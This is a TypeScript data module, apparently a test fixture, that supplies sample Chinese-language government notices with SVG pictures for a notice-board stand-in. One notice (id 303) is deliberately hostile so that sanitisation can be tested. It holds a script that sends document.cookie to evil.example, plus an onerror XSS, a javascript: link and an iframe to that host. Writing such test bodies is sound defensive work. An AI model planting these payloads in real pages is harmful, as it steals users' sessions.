/** Notices of the organisation, with the pictures their bodies and covers show. */

export interface NoticeRow {
  /**
   * Key for noticeById; unique among the rows below.
   */
  id: number;
  name: string;
  des: string;
  /**
   * HTML whose img tags name pictures by their key in noticePictures. It is independent of `imgs`:
   * notice 302 shows a picture in its body while its `imgs` is empty.
   */
  content: string;
  /** Stored picture paths, joined with commas. */
  imgs: string;
  /** Unix seconds. */
  createTime: number;
}

/**
 * In seconds, to match createTime.
 */
const DAY = 86400;
/**
 * Date.now() counts milliseconds, so 1700000000999 becomes 1700000000. It is a function so that
 * each call reads the clock again.
 */
const now = () => Math.floor(Date.now() / 1000);

/** Pictures in the stand-in's bucket, by stored path: a site and a flood-control drill. */
export const noticePictures: Record<string, string> = {
  '/image/notice-site.svg': `<svg xmlns="http://www.w3.org/2000/svg" width="720" height="300" viewBox="0 0 720 300" preserveAspectRatio="none">
  <rect width="720" height="300" fill="#e8eeff"/>
  <path d="M0 220 Q180 180 360 210 T720 200 V300 H0 Z" fill="#b9cbfa"/>
  <rect x="280" y="90" width="160" height="150" fill="#325eef"/>
  <g fill="#dfe7ff"><rect x="300" y="110" width="30" height="22"/><rect x="345" y="110" width="30" height="22"/>
  <rect x="390" y="110" width="30" height="22"/><rect x="300" y="150" width="30" height="22"/>
  <rect x="345" y="150" width="30" height="22"/><rect x="390" y="150" width="30" height="22"/></g>
  <path d="M280 90 V50 H520 V70" stroke="#f65d5d" stroke-width="6" fill="none"/>
  <rect x="505" y="70" width="30" height="24" fill="#ff9000"/>
</svg>`,
  '/image/notice-flood.svg': `<svg xmlns="http://www.w3.org/2000/svg" width="720" height="300" viewBox="0 0 720 300" preserveAspectRatio="none">
  <rect width="720" height="300" fill="#eaf6ff"/>
  <path d="M0 180 Q90 160 180 180 T360 180 T540 180 T720 180 V300 H0 Z" fill="#1ca2f0"/>
  <path d="M0 220 Q90 200 180 220 T360 220 T540 220 T720 220 V300 H0 Z" fill="#1589cf"/>
  <rect x="80" y="120" width="200" height="60" fill="#49bc40"/>
  <rect x="420" y="100" width="220" height="80" fill="#32c6b3"/>
</svg>`,
};

/**
 * Builds the rows anew on each call, so their ages stay the same however long the server runs: two
 * days for 301, one hour for 302, ten minutes for 303. A change made to a returned row is
 * therefore gone at the next call. The array runs from oldest to newest, so a caller that wants
 * the latest first has to sort it.
 */
export function noticeRows(): NoticeRow[] {
  // Read once, so that the distances between the three times are exact.
  const today = now();
  return [
    {
      id: 301,
      name: '关于开展重大项目季度督查的通知',
      des: '各责任单位于本月25日前报送项目推进情况',
      content:
        '<h3>季度督查安排</h3><p>各责任单位：</p><p>为推进全市重大项目建设，定于本月下旬开展季度督查。' +
        '请于<strong>本月25日前</strong>报送以下材料：</p><ol><li>项目形象进度及照片</li>' +
        '<li>年度投资完成情况</li><li>存在问题及需协调事项</li></ol>' +
        '<p><img src="/image/notice-site.svg"></p><p>联系人：督查科 杨帆</p>',
      imgs: '/image/notice-site.svg',
      createTime: today - 2 * DAY,
    },
    {
      id: 302,
      name: '防汛应急演练通知',
      des: '本周五上午九点在滨江大道开展防汛应急演练',
      content:
        '<p>定于本周五上午九点在滨江大道举行防汛应急演练，请相关单位<em>准时参加</em>。</p>' +
        '<p><img src="/image/notice-flood.svg"></p>',
      imgs: '',
      createTime: today - 3600,
    },
    {
      // A body as a careless editor or a forged push could send it: none of it may run.
      id: 303,
      name: '系统升级公告',
      des: '督查系统将于本周日凌晨升级',
      content:
        '<p>督查系统将于本周日凌晨二点至六点升级，期间暂停使用。</p>' +
        '<script>window.__hostile = true; fetch("http://evil.example/steal?c=" + document.cookie)</script>' +
        '<img src="x" onerror="window.__hostile = true; alert(\'xss\')">' +
        '<p onclick="window.__hostile = true">升级内容见下图：</p>' +
        '<p><img src="/image/notice-site.svg"></p>' +
        '<p><a href="javascript:window.__hostile = true; alert(1)">点此领取补贴</a></p>' +
        '<iframe src="http://evil.example/frame"></iframe>' +
        '<p>如有疑问请联系信息科。</p>',
      imgs: '',
      createTime: today - 600,
    },
  ];
}

/**
 * Searches a newly built list, so two lookups of one id give separate objects, and their
 * createTime moves on with the clock. The comparison is strict: an id taken from a query string
 * must be turned into a number first, as "301" matches nothing. An unknown id gives undefined.
 */
export function noticeById(id: number): NoticeRow | undefined {
  return noticeRows().find((row) => row.id === id);
}
